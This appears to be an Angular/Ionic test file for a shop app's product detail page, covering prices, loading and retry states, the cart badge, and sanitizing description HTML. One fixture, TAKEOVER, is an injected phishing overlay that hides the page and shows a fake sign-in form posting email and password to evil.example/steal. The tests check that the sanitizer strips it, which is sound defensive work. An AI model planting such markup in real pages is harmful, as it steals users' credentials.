import { TestBed } from '@angular/core/testing';
import { provideRouter } from '@angular/router';
import { provideIonicAngular } from '@ionic/angular/provide';
import { provideTranslateService } from '../../core/i18n/translate';
import { Auth } from '../../backend/auth';
import { Api, ApiResult } from '../../backend/api';
import { settingsInit } from '../../backend/backend.testing';
import { Cart } from '../../cart/cart';
import { SETTINGS_INIT, Settings } from '../../core/settings/settings';
import { Product } from '../../core/product.model';
import { SystemBrowserPort } from '../../platform/system-browser';
import { ToastPort } from '../../platform/toast';
import { ProductDetailPage } from './productdetail.page';

/**
 * A promise settled from outside. The executor runs while the promise field is being initialised,
 * so resolve and reject are set once construction ends. The field stands last because, with
 * standard class field semantics, declarations after it would reset both to undefined.
 */
class Deferred<T = ApiResult> {
  resolve!: (v: T) => void;
  reject!: (e: unknown) => void;
  readonly promise = new Promise<T>((res, rej) => {
    this.resolve = res;
    this.reject = rej;
  });
}

/**
 * A simple product on sale with nothing to choose; a test overrides just the fields it is about.
 */
const lamp = (over: Partial<Product> = {}): Product => ({
  entity_id: 1,
  id: 1,
  name: 'Ceramic Table Lamp',
  type: 'simple',
  price: 207.08,
  price_offer: 165.94,
  saleable: true,
  // No pictures: the carousel is a custom element that the test DOM cannot draw.
  images: [],
  desc: '<p>Warm <b>light</b>.</p>',
  ...over,
});

async function render() {
  const answers: Deferred[] = [];
  const opened: string[] = [];
  TestBed.configureTestingModule({
    providers: [
      provideIonicAngular(),
      provideRouter([]),
      provideTranslateService(),
      { provide: SETTINGS_INIT, useValue: settingsInit() },
      {
        provide: Api,
        useValue: {
          getProduct: () => {
            const answer = new Deferred();
            answers.push(answer);
            return answer.promise;
          },
        },
      },
      { provide: Auth, useValue: { isLoggedIn: () => false } },
      { provide: ToastPort, useValue: { show: () => Promise.resolve() } },
      { provide: SystemBrowserPort, useValue: { open: (url: string) => (opened.push(url), Promise.resolve()) } },
    ],
  });
  TestBed.inject(Settings).set({ core: { currency: { symbol: 'AED' } }, cart: { enabled: true } });
  const fixture = TestBed.createComponent(ProductDetailPage);
  await fixture.whenStable();
  const el = fixture.nativeElement as HTMLElement;
  const q = (id: string) => el.querySelector(`[data-testid="${id}"]`) as HTMLElement | null;
  const settle = async () => {
    await new Promise((r) => setTimeout(r, 0));
    await fixture.whenStable();
  };
  const answer = async (product: Product | 'fail') => {
    const last = answers.at(-1)!;
    if (product === 'fail') last.reject({ status: 0, headers: {}, body: null });
    else last.resolve({ status: 200, headers: {}, body: product });
    await settle();
  };
  return { fixture, el, q, answers, answer, opened, settle };
}

/**
 * Collapses runs of whitespace, so the layout of the template does not affect the comparison; a
 * missing element reads as ''.
 */
const words = (el: Element | null) => (el?.textContent ?? '').replace(/\s+/g, ' ').trim();

describe('ProductDetailPage prices', () => {
  it('shows the old price struck and apart from the sale price', async () => {
    const t = await render();
    await t.answer(lamp());
    expect(words(t.q('detail-price'))).toBe('AED 207.08 AED 165.94');
    expect(t.q('detail-old-price')?.tagName).toBe('S');
    expect(words(t.q('detail-old-price'))).toBe('AED 207.08');
    expect(words(t.q('detail-offer-price'))).toBe('AED 165.94');
  });

  it('a price without an offer is written once, not struck', async () => {
    const t = await render();
    await t.answer(lamp({ price: 300, price_offer: 300 }));
    expect(words(t.q('detail-price'))).toBe('AED 300.00');
    expect(t.q('detail-old-price')).toBeNull();
  });
});

describe('ProductDetailPage while loading and after a failure', () => {
  it('while loading shows a spinner, no lone currency, and Add to Cart cannot be tapped', async () => {
    const t = await render();
    // Nothing has been answered yet, so this is the state in which the product is still null.
    expect(t.q('load-loading')).not.toBeNull();
    expect(words(t.q('detail-price'))).toBe('');
    expect((t.q('add-to-cart') as HTMLIonButtonElement).disabled).toBe(true);
    expect((t.q('share') as HTMLIonButtonElement).disabled).toBe(true);
    // Absent altogether rather than empty, so that an unloaded product is not taken for one
    // without reviews.
    expect(t.q('reviews')).toBeNull();
    await t.answer(lamp());
    expect(t.q('reviews')).not.toBeNull();
    expect(t.q('load-loading')).toBeNull();
    expect((t.q('add-to-cart') as HTMLIonButtonElement).disabled).toBe(false);
  });

  it('after a failure shows the message with "Try Again", which asks for the product again', async () => {
    const t = await render();
    await t.answer('fail');
    expect(words(t.q('load-failed-message'))).toBe(
      'Error getting product details. Please check your internet connectivity.',
    );
    expect((t.q('add-to-cart') as HTMLIonButtonElement).disabled).toBe(true);
    t.q('load-retry')!.click();
    await t.settle();
    // The second request is still pending at this point, so the failure must disappear when the
    // retry starts, not when it succeeds.
    expect(t.answers.length).toBe(2);
    expect(t.q('load-failed')).toBeNull();
    await t.answer(lamp());
    expect(words(t.q('product-title'))).toBe('Ceramic Table Lamp');
  });
});

describe('ProductDetailPage cart button', () => {
  it('shows the cart count at 0 as well, and follows the cart', async () => {
    const t = await render();
    expect(words(t.q('detail-cart-badge'))).toBe('0');
    // One line with a quantity of 2 moves the badge from 0 to 2, so it counts pieces, not lines.
    TestBed.inject(Cart).add({ id: 1, price: 5, name: 'Lamp', img: '', qty: 2 });
    await t.settle();
    expect(words(t.q('detail-cart-badge'))).toBe('2');
  });
});

describe('ProductDetailPage description', () => {
  const TAKEOVER =
    '<p>Soft <em>light</em></p>' +
    '<style>body{display:none}</style>' +
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">' +
    '<form action="https://evil.example/steal"><input name="email" placeholder="E-mail">' +
    '<input type="password" name="password"><select><option>1</option></select>' +
    '<textarea></textarea><button type="submit">Sign in</button></form></div>' +
    '<a href="https://maker.example/lamps" data-testid="maker">Maker</a>' +
    '<a href="/care.html">Care</a>' +
    '<img src="/media/map.png" usemap="#parts" alt="Parts">' +
    '<map name="parts"><area shape="rect" coords="0,0,10,10" href="https://maker.example/shade" alt="Shade"></map>';

  it('keeps the formatting and drops forms, controls and styles', async () => {
    const t = await render();
    await t.answer(lamp({ desc: TAKEOVER }));
    const desc = t.q('product-desc')!;
    expect(desc.querySelector('em')?.textContent).toBe('light');
    // The last selector matches any element with a style attribute, so the covering layer has to
    // lose its inline positioning too.
    expect(desc.querySelectorAll('form, input, select, option, textarea, button, style, [style]').length).toBe(0);
    expect(desc.classList.contains('shop-markup')).toBe(true);
  });

  it('opens its links and image-map links in the system browser, relative ones at the shop, and the app stays', async () => {
    const t = await render();
    await t.answer(lamp({ desc: TAKEOVER }));
    const links = Array.from(t.q('product-desc')!.querySelectorAll('a, area'));
    const clicks = links.map((a) => {
      const click = new MouseEvent('click', { bubbles: true, cancelable: true });
      a.dispatchEvent(click);
      return click.defaultPrevented;
    });
    expect(clicks).toEqual([true, true, true]);
    expect(t.opened).toEqual([
      'https://maker.example/lamps',
      'http://127.0.0.1:8100/care.html',
      'https://maker.example/shade',
    ]);
  });
});
